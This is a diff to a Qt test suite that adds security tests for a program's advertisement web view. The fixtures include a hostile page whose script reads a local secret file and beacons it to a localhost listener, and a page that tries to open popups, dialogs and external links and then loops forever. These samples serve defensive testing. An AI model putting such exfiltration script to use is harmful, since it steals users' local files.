@@ -35,6 +35,9 @@
 #include <QQuickItem>
 #include <QSignalSpy>
 #include <QSplitter>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTimer>
 #include <QToolButton>
 #include <QWebElement>
 #include <QWebFrame>
@@ -73,6 +76,57 @@ QString yearsSince(int year)
 {
     return QString::number(QDate::currentDate().year() - year);
 }
+
+const QString Secret = QStringLiteral("password=demo");
+
+// Everything any client sends to it, kept as one text.
+class BeaconListener : public QObject
+{
+public:
+    QTcpServer server;
+    QByteArray received;
+
+    BeaconListener()
+    {
+        connect(&server, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket* socket = server.nextPendingConnection()) {
+                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
+                    received += socket->readAll();
+                    socket->write("HTTP/1.1 204 No Content\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
+                    socket->disconnectFromHost();
+                });
+                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+            }
+        });
+    }
+};
+
+// A page that reads a local file and sends what it got out twice.
+QString readerPage(const QString& secretFile, quint16 port)
+{
+    return QStringLiteral(
+               "<!DOCTYPE html><html><head><title>Reader</title></head><body><script>"
+               "var got = 'nothing';"
+               "try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send(); got = 'read:' + x.responseText; }"
+               " catch (e) { got = 'refused'; }"
+               "new Image().src = 'http://127.0.0.1:%2/image?d=' + encodeURIComponent(got);"
+               "try { var p = new XMLHttpRequest(); p.open('POST', 'http://127.0.0.1:%2/xhr'); p.send(got); } catch (e) {}"
+               "</script><img src=\"http://127.0.0.1:%2/marker\"></body></html>")
+        .arg(QUrl::fromLocalFile(secretFile).toString())
+        .arg(port);
+}
+
+// A page whose script tries every way out of the strip, then loops for ever
+// before the page has loaded.
+const char BusyPage[] =
+    "<!DOCTYPE html><html><head><title>Busy</title></head><body>"
+    "<a id=\"custom\" href=\"dovrecan-test:link\">custom</a> <a id=\"web\" href=\"http://127.0.0.1:1/link\">web</a>"
+    "<script>"
+    "document.getElementById('custom').click(); document.getElementById('web').click();"
+    "window.open('http://127.0.0.1:1/popup'); alert('alert'); confirm('confirm'); prompt('prompt');"
+    "location.href = 'dovrecan-test:location';"
+    "document.title = 'Looping'; while (true) {}"
+    "</script></body></html>";
 
 // Receives the URLs the program hands to the desktop.
 class UrlCatcher : public QObject
@@ -120,6 +174,8 @@ private slots:
     void advertisement();
     void advertisementThatCannotBeShown_data();
     void advertisementThatCannotBeShown();
+    void advertisementReadsNoFile();
+    void advertisementScriptsLaunchNothing();
 
 private:
     QList<QJsonObject> pluginCalls(const QString& call) const;
@@ -132,6 +188,7 @@ private:
     bool stripListsUserPages() const;
 
     QTemporaryDir m_home;
+    BeaconListener m_beacons;
     StandinProcess m_standin;
     std::unique_ptr<MainContainer> m_pane;
     int m_setUserCallsAtInit = 0;
@@ -174,7 +231,7 @@ void TestMainContainer::initTestCase()
     const auto entry = [](const QString& name, int status = 0) {
         return QJsonObject{{QStringLiteral("name"), name}, {QStringLiteral("status"), status}};
     };
-    const QJsonObject fixture{
+    QJsonObject fixture{
         {QStringLiteral("users"),
          QJsonArray{
              person(QStringLiteral("alice"), {{QStringLiteral("fullName"), QStringLiteral("Alice Lindqvist")}},
@@ -195,6 +252,26 @@ void TestMainContainer::initTestCase()
                                              {QStringLiteral("country"), QStringLiteral("FR")},
                                              {QStringLiteral("city"), QStringLiteral("Nantes")},
                                              {QStringLiteral("birthdate"), QStringLiteral("1975")}})}}};
+    // The advertisement pages, served by the stand-in, and the reader also as
+    // a local file beside the secret it tries to send.
+    QVERIFY(m_beacons.server.listen(QHostAddress::LocalHost));
+    const QString secretFile = m_home.filePath(QStringLiteral("dovrecan.conf"));
+    QFile secret(secretFile);
+    QVERIFY(secret.open(QIODevice::WriteOnly));
+    secret.write(Secret.toUtf8());
+    secret.close();
+    const QString reader = readerPage(secretFile, m_beacons.server.serverPort());
+    QFile local(m_home.filePath(QStringLiteral("reader.html")));
+    QVERIFY(local.open(QIODevice::WriteOnly));
+    local.write(reader.toUtf8());
+    local.close();
+    const auto page = [](const QString& text) {
+        return QJsonObject{{QStringLiteral("text"), text}, {QStringLiteral("contentType"), QStringLiteral("text/html")}};
+    };
+    fixture.insert(QStringLiteral("files"),
+                   QJsonObject{{QStringLiteral("/ads/reader.html"), page(reader)},
+                               {QStringLiteral("/ads/busy.html"), page(QLatin1String(BusyPage))}});
+
     QString error;
     QVERIFY2(m_standin.start(fixture, QStringList(), &error), qPrintable(error));
     m_standin.pointClientAt();
@@ -678,19 +755,97 @@ void TestMainContainer::advertisement()
 void TestMainContainer::advertisementThatCannotBeShown_data()
 {
     QTest::addColumn<QString>("address");
-    QTest::newRow("empty") << QString();
-    QTest::newRow("nobody listening") << "http://127.0.0.1:1/ads/big.html";
+    QTest::addColumn<QString>("webMode");
+    QTest::addColumn<bool>("loads");
+    QTest::newRow("empty") << QString() << QString() << false;
+    QTest::newRow("nobody listening") << "http://127.0.0.1:1/ads/big.html" << QString() << true;
+    QTest::newRow("not found") << "{web}/ads/big.html" << "404" << true;
+    QTest::newRow("server error") << "{web}/ads/big.html" << "error" << true;
+    QTest::newRow("local file") << "{home}/reader.html" << QString() << false;
+    QTest::newRow("program resource") << "qrc:/ccqml/Resources/MainToolbar.qml" << QString() << false;
+    QTest::newRow("other scheme") << "dovrecan-test:ad" << QString() << false;
 }
 
 void TestMainContainer::advertisementThatCannotBeShown()
 {
     QFETCH(QString, address);
+    QFETCH(QString, webMode);
+    QFETCH(bool, loads);
+    address.replace(QStringLiteral("{web}"), m_standin.webBase());
+    address.replace(QStringLiteral("{home}"), QUrl::fromLocalFile(m_home.path()).toString());
+    if (!webMode.isEmpty())
+        m_standin.control().setWebMode(QStringLiteral("/ads/big.html"), webMode);
     QWebView* ad = m_pane->advertisementView();
+    QSignalSpy started(ad, &QWebView::loadStarted);
     QSignalSpy finished(ad, &QWebView::loadFinished);
     m_pane->slotshowAd(address);
-    if (!address.isEmpty())
+    if (loads)
         QTRY_COMPARE(finished.count(), 1);
+    else
+        QCOMPARE(started.count(), 0);
+    QTRY_VERIFY(!ad->isVisible());
+}
+
+// The strip's page gets nothing of the machine's files, whether it comes
+// from a file or from the web, and so has nothing to send.
+void TestMainContainer::advertisementReadsNoFile()
+{
+    QWebView* ad = m_pane->advertisementView();
+    QSignalSpy started(ad, &QWebView::loadStarted);
+    m_pane->slotshowAd(QUrl::fromLocalFile(m_home.filePath(QStringLiteral("reader.html"))).toString());
+    QCOMPARE(started.count(), 0);
     QVERIFY(!ad->isVisible());
+
+    // The same page from the web: its script does not run, and the picture
+    // after it arrives last.
+    m_beacons.received.clear();
+    QSignalSpy finished(ad, &QWebView::loadFinished);
+    m_pane->slotshowAd(m_standin.webBase() + QStringLiteral("/ads/reader.html"));
+    QTRY_VERIFY(m_beacons.received.contains("GET /marker"));
+    QTRY_COMPARE(finished.count(), 1);
+    QVERIFY2(!m_beacons.received.contains(Secret.toUtf8()), m_beacons.received.constData());
+    QVERIFY2(!m_beacons.received.contains("/image") && !m_beacons.received.contains("/xhr"),
+             m_beacons.received.constData());
+    QCOMPARE(started.count(), 1);
+}
+
+// Without a click of the user the page reaches no program, window or dialog,
+// and a script that would never end leaves the window going.
+void TestMainContainer::advertisementScriptsLaunchNothing()
+{
+    UrlCatcher opened;
+    for (const char* scheme : {"http", "https", "dovrecan-test"})
+        QDesktopServices::setUrlHandler(QLatin1String(scheme), &opened, "open");
+    int dialogs = 0;
+    QTimer closer;
+    connect(&closer, &QTimer::timeout, this, [&dialogs] {
+        if (QWidget* modal = QApplication::activeModalWidget()) {
+            ++dialogs;
+            modal->close();
+        }
+    });
+    closer.start(20);
+    const QWidgetList windowsBefore = QApplication::topLevelWidgets();
+
+    QWebView* ad = m_pane->advertisementView();
+    QSignalSpy finished(ad, &QWebView::loadFinished);
+    m_pane->slotshowAd(m_standin.webBase() + QStringLiteral("/ads/busy.html"));
+    QTRY_COMPARE(finished.count(), 1);
+    QCOMPARE(ad->title(), QStringLiteral("Busy"));
+    bool ticked = false;
+    QTimer::singleShot(0, this, [&ticked] { ticked = true; });
+    QTRY_VERIFY(ticked);
+    QVERIFY(ad->isVisible());
+    const QImage painted = m_pane->grab().toImage();
+    QCOMPARE(painted.size(), m_pane->size());
+    saveScreenshot(m_pane.get(), QStringLiteral("advertisement-busy"));
+
+    QCOMPARE(opened.urls, QList<QUrl>());
+    QCOMPARE(dialogs, 0);
+    for (QWidget* window : QApplication::topLevelWidgets())
+        QVERIFY2(windowsBefore.contains(window) || !window->isVisible(), qPrintable(window->objectName()));
+    for (const char* scheme : {"https", "dovrecan-test"})
+        QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
 }
 
 DOVRECAN_ISOLATED_TEST_MAIN(TestMainContainer, QApplication)
